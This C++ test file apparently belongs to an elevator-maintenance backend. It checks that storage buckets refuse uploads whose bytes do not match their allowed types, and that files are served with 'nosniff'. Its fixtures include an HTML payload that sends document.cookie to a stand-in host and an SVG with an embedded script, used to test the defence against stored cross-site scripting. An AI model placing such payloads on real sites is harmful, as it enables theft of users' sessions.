// Files are what their bucket takes, judged by their bytes on every upload
// path (the storage interface and the actions), and served with the type
// they were stored with and "X-Content-Type-Options: nosniff": no upload
// becomes a page of the backend's own address.
#include "access_firm.h"

#include <QUuid>

using namespace access_test;

namespace {

const QByteArray kJpeg = QByteArray("\xFF\xD8\xFF\xE0\x00\x10JFIF", 10) + "foto";
const QByteArray kPng = QByteArray("\x89PNG\r\n\x1A\n", 8) + "resim";
const QByteArray kPage = "<html><body><script>document.location='https://baska.example/'+document.cookie"
                         "</script></body></html>";
const QByteArray kDrawing = "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>alert(1)</script></svg>";

QByteArray box(const char* brand) { return QByteArray("\x00\x00\x00\x18" "ftyp", 8) + brand + QByteArray(12, '\0'); }

struct KindFirm : AccessFirm {
    QString issue = value("INSERT INTO public.issues (elevator_id, title, technician_id) VALUES ('E-A', 'Kapı', "
                          "$1::uuid) RETURNING id",
                          {tech.id.toUtf8()});
    QString stored() { return value("SELECT count(*) || '/' || coalesce(sum(size), 0) FROM storage.objects"); }
    Response upload(const Session& s, const QString& path, const QByteArray& bytes, const QByteArray& type)
    {
        Headers headers = b.headersFor(s);
        headers.append(qMakePair(QByteArray("Content-Type"), type));
        return b.request("POST", "/storage/v1/object/" + path, bytes, headers);
    }
    Response media(const QByteArray& bytes, const QString& type, const QString& name)
    {
        return action(techSession, "media-operations", "uploadIssueMedia",
                      {{"issueId", issue}, {"fileName", name}, {"contentType", type},
                       {"fileBase64", QString::fromLatin1(bytes.toBase64())}});
    }
};

} // namespace

TEST(BucketKinds, AFileNotOfItsBucketsKindsIsRefusedOnEveryPath)
{
    KindFirm f;
    const QString folder = "issue-photos/issues/" + f.issue + "/";
    const struct {
        const char* name;
        std::function<Response()> upload;
    } uploads[] = {
        {"a page as a page", [&] { return f.upload(f.techSession, folder + "kanit.html", kPage, "text/html"); }},
        {"a page called a photo", [&] { return f.upload(f.techSession, folder + "kanit.jpg", kPage, "image/jpeg"); }},
        {"a page without a type", [&] { return f.upload(f.techSession, folder + "kanit", kPage, "application/octet-stream"); }},
        {"a drawing with a script", [&] { return f.upload(f.techSession, folder + "kanit.svg", kDrawing, "image/svg+xml"); }},
        {"a photo called a page", [&] { return f.upload(f.techSession, folder + "kanit.html", kJpeg, "text/html"); }},
        {"a PDF into the photos", [&] { return f.upload(f.techSession, folder + "a.pdf", "%PDF-1.4 x", "application/pdf"); }},
        {"a page through the media action", [&] { return f.media(kPage, "image/jpeg", "kanit.jpg"); }},
        {"a page as the elevator's photo", [&] {
             return f.action(f.techSession, "photo-operations", "uploadElevatorPhoto",
                             {{"elevatorId", "E-A"}, {"fileBase64", QString::fromLatin1(kPage.toBase64())},
                              {"fileName", "a.jpg"}});
         }},
        {"a page as a contract", [&] {
             return f.b.request("POST", "/functions/v1/upload-contract-file",
                                QJsonDocument(QJsonObject{{"filename", "2026-12/sayfa.pdf"},
                                                          {"fileBase64", QString::fromLatin1(kPage.toBase64())},
                                                          {"bucket", "contracts"}})
                                    .toJson(QJsonDocument::Compact),
                                f.b.headersFor(f.techSession));
         }},
        {"a page into the contracts bucket", [&] { return f.upload(f.techSession, "contracts/2026-12/s.pdf", kPage, "application/pdf"); }},
    };
    for (const auto& u : uploads) {
        SCOPED_TRACE(u.name);
        const QString before = f.stored();
        const Response r = u.upload();
        EXPECT_TRUE(r.status == 415 || (r.status == 200 && r.json()["success"] == false)) << bodyOf(r);
        EXPECT_EQ(f.stored(), before);
    }

    // what the bucket takes is served as it was stored, never sniffed
    ASSERT_EQ(f.upload(f.techSession, folder + "kapi.jpg", kJpeg, "image/jpeg").status, 200);
    ASSERT_EQ(f.upload(f.techSession, folder + "ham", kJpeg, "application/octet-stream").status, 200);
    ASSERT_EQ(f.upload(f.techSession, folder + "resim.svg", kPng, "image/svg+xml").status, 200);
    const struct {
        const char* key;
        const char* served;
    } served[] = {{"kapi.jpg", "image/jpeg"}, {"ham", "image/jpeg"}, {"resim.svg", "image/png"}};
    for (const auto& s : served) {
        const Response r = f.b.request("GET", "/storage/v1/object/public/" + folder + s.key);
        EXPECT_EQ(r.status, 200) << s.key;
        EXPECT_EQ(r.header("content-type"), s.served) << s.key;
        EXPECT_EQ(r.header("x-content-type-options"), "nosniff") << s.key;
    }
    EXPECT_EQ(f.media(kJpeg, "image/jpeg", "kanit.jpg").json()["success"], true);
}

TEST(BucketKinds, TheChatTakesPhotosVideosPdfsAndVoicesByTheirBytes)
{
    KindFirm f;
    const Response made = f.action(f.techSession, "chat-operations", "createConversation",
                                   {{"otherUserId", f.otherTech.id}, {"type", "one_to_one"}});
    const QString conversation = made.json()["conversation"]["id"].toString();
    ASSERT_FALSE(conversation.isEmpty()) << bodyOf(made);
    const struct {
        const char* name;
        QByteArray bytes;
        const char* declared;
        bool taken;
    } files[] = {
        {"a JPEG photo", kJpeg, "image/jpeg", true},
        {"a PNG photo", kPng, "image/png", true},
        {"a GIF", "GIF89a....", "image/gif", true},
        {"a WebP photo", QByteArray("RIFF\x10\x00\x00\x00WEBPVP8 ", 16), "image/webp", true},
        {"a phone's HEIC photo", box("heic"), "image/heic", true},
        {"an MP4 video", box("isom"), "video/mp4", true},
        {"a phone's MOV video", box("qt  "), "video/quicktime", true},
        {"a WebM video", QByteArray("\x1A\x45\xDF\xA3\x9F", 5), "video/webm", true},
        {"a voice message", box("M4A "), "audio/m4a", true},
        {"a recording in an MP4 box", box("mp42"), "audio/mp4", true},
        {"an MP3", "ID3\x04\x00 ses", "audio/mpeg", true},
        {"an AAC stream", QByteArray("\xFF\xF1\x50\x80", 4), "audio/aac", true},
        {"a PDF", "%PDF-1.7 belge", "application/pdf", true},
        {"a page", kPage, "application/pdf", false},
        {"a program", "MZ\x90\x00 program", "application/pdf", false},
        {"an archive", "PK\x03\x04 arşiv", "application/pdf", false},
        {"plain text", "sadece yazı", "audio/mpeg", false},
        {"a voice message called a photo", box("M4A "), "image/jpeg", false},
        {"a photo called a PDF", kJpeg, "application/pdf", false},
    };
    for (const auto& file : files) {
        SCOPED_TRACE(file.name);
        const QString before = f.stored();
        const Response r = f.upload(f.techSession,
                                    "chat-files/" + conversation + "/" + QUuid::createUuid().toString(QUuid::WithoutBraces),
                                    file.bytes, file.declared);
        EXPECT_EQ(r.status, file.taken ? 200 : 415) << bodyOf(r);
        EXPECT_EQ(f.stored() == before, !file.taken);
    }
    // a file taken by one bucket goes into another only if that one takes it too
    const QString pdf = "chat-files/" + conversation + "/belge.pdf";
    ASSERT_EQ(f.upload(f.techSession, pdf, "%PDF-1.7 belge", "application/pdf").status, 200);
    const QString issue = f.issue;
    const QString before = f.stored();
    const Response copied = f.b.request(
        "POST", "/storage/v1/object/copy",
        QJsonDocument(QJsonObject{{"bucketId", "chat-files"}, {"sourceKey", conversation + "/belge.pdf"},
                                  {"destinationBucket", "issue-photos"},
                                  {"destinationKey", "issues/" + issue + "/belge.pdf"}})
            .toJson(QJsonDocument::Compact),
        f.b.headersFor(f.techSession));
    EXPECT_EQ(copied.status, 415) << bodyOf(copied);
    EXPECT_EQ(f.stored(), before);

    const Response action = f.action(f.techSession, "chat-operations", "uploadChatFile",
                                     {{"conversationId", conversation}, {"fileBase64", QString::fromLatin1(kPage.toBase64())},
                                      {"fileName", "fatura.pdf"}, {"mimeType", "application/pdf"},
                                      {"messageId", QUuid::createUuid().toString(QUuid::WithoutBraces)}});
    EXPECT_TRUE(refusedWith(action, "Dosyanın içeriği bu bölümün kabul ettiği türlerden değil")) << bodyOf(action);
}
